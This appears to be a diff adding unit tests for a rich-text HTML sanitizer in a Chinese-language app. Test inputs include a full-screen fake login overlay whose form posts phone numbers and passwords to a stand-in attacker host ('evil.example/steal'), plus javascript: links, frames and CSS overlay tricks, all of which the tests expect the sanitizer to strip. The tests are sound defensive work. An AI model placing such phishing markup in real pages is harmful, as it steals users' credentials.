@@ -48,6 +48,63 @@ describe('sanitizeRichText', () => {
     expect(cleaned).not.toMatch(/onerror|onload|javascript:|<script|<iframe/i)
   })
 
+  /** A notice as a hostile author could write it: every payload must come out harmless. */
+  const PHISHING =
+    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
+    '<h2>登录已过期</h2><form action="https://evil.example/steal" method="post">' +
+    '<input name="phone" placeholder="手机号"><input name="password" type="password">' +
+    '<button type="submit">重新登录</button></form></div>'
+
+  it.each([
+    ['the fixed-position sign-in overlay', PHISHING, /position|z-index|<form|<input|<button|evil\.example/i, '登录已过期重新登录'],
+    ['a style sheet', '<style>.tab-bar{display:none}</style><p>正文</p>', /<style|tab-bar/i, '正文'],
+    ['a form', '<form action="https://evil.example"><p>表单</p></form>', /<form|action=/i, '表单'],
+    ['an input', '<p>a<input value="x">b</p>', /<input/i, 'ab'],
+    ['a button', '<p>a<button onclick="x()">点</button>b</p>', /<button/i, 'a点b'],
+    ['a text area', '<p>a<textarea>t</textarea>b</p>', /<textarea/i, 'atb'],
+    ['a select', '<p>a<select><option>o</option></select>b</p>', /<select|<option/i, 'aob'],
+    ['a frame', '<p>a</p><iframe src="https://evil.example"></iframe><frameset><frame src="x"></frameset>', /<i?frame/i, 'a'],
+    ['an object and an embed', '<p>a</p><object data="x.swf"></object><embed src="x.swf">', /<object|<embed/i, 'a'],
+    ['an image map', '<img src="a.png" usemap="#m"><map name="m"><area href="https://evil.example" shape="rect"></map>', /<map|<area|usemap/i, ''],
+    ['a position:fixed block', '<p style="position:fixed;inset:0;color:red;">a</p>', /position|inset/i, 'a'],
+    ['layering and moving', '<p style="z-index:9;transform:translateY(-500px);top:-10px;">a</p>', /z-index|transform|top/i, 'a'],
+    ['a negative margin', '<p style="margin-top:-900px;color:red;">a</p>', /margin/i, 'a'],
+    ['a background picture', '<p style="background:url(https://evil.example/t.gif);">a</p>', /url\(|background/i, 'a'],
+    ['the app\'s own classes and ids', '<div class="van-overlay page-frame" id="app">a</div>', /class=|id=/i, 'a'],
+    ['an svg drawing', '<svg><foreignObject><form></form></foreignObject></svg><p>a</p>', /<svg|foreignObject/i, 'a'],
+    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', /href|javascript/i, '点我'],
+    ['a link within the app', '<a href="/pages/index/index">登录</a><a href="#top">顶部</a>', /href/i, '登录顶部'],
+    ['a link of another scheme', '<a href="tel:4008306688">电话</a><a href="weixin://dl">微信</a>', /href/i, '电话微信'],
+    ['a link with a target', '<a href="https://www.lanxi-charge.com" target="_top">官网</a>', /target/i, '官网'],
+  ])('makes %s harmless', (_name, html, forbidden, text) => {
+    const cleaned = sanitizeRichText(html)
+    expect(cleaned).not.toMatch(forbidden)
+    expect(render(html).textContent).toBe(text)
+  })
+
+  it('keeps the layout and text styles of the text', () => {
+    const host = render(
+      '<p style="text-align:center;color:#333;font-size:16px;font-weight:bold;line-height:1.8;margin:0 auto;padding:4px 8px;background-color:rgb(255, 250, 230);">通知</p>',
+    )
+    expect(host.querySelector('p')!.getAttribute('style')).toBe(
+      'text-align:center;color:#333;font-size:16px;font-weight:bold;line-height:1.8;margin:0 auto;padding:4px 8px;background-color:rgb(255, 250, 230);',
+    )
+  })
+
+  it('keeps the width-capped style and inline-width pictures of the service', () => {
+    const host = render('<p style="width:640px;color:red;"><img src="https://files.lanxi.test/b.png" style="width:640px;" width="640"></p>')
+    expect(host.querySelector('p')!.getAttribute('style')).toBe('max-width:100%;color:red;')
+    const image = host.querySelector('img')!
+    expect(image.getAttribute('style')).toBe('max-width:100%;height:auto;display:block;margin:10px 0;')
+    expect(image.getAttribute('alt')).toBe('')
+  })
+
+  it('keeps web links, marked to open on their own', () => {
+    const link = render('<a href="https://www.lanxi-charge.com/news">新闻</a>').querySelector('a')!
+    expect(link.getAttribute('href')).toBe('https://www.lanxi-charge.com/news')
+    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
+  })
+
   it.each([null, undefined, '', 12])('gives an empty text for %j', (value) => {
     expect(sanitizeRichText(value)).toBe('')
   })
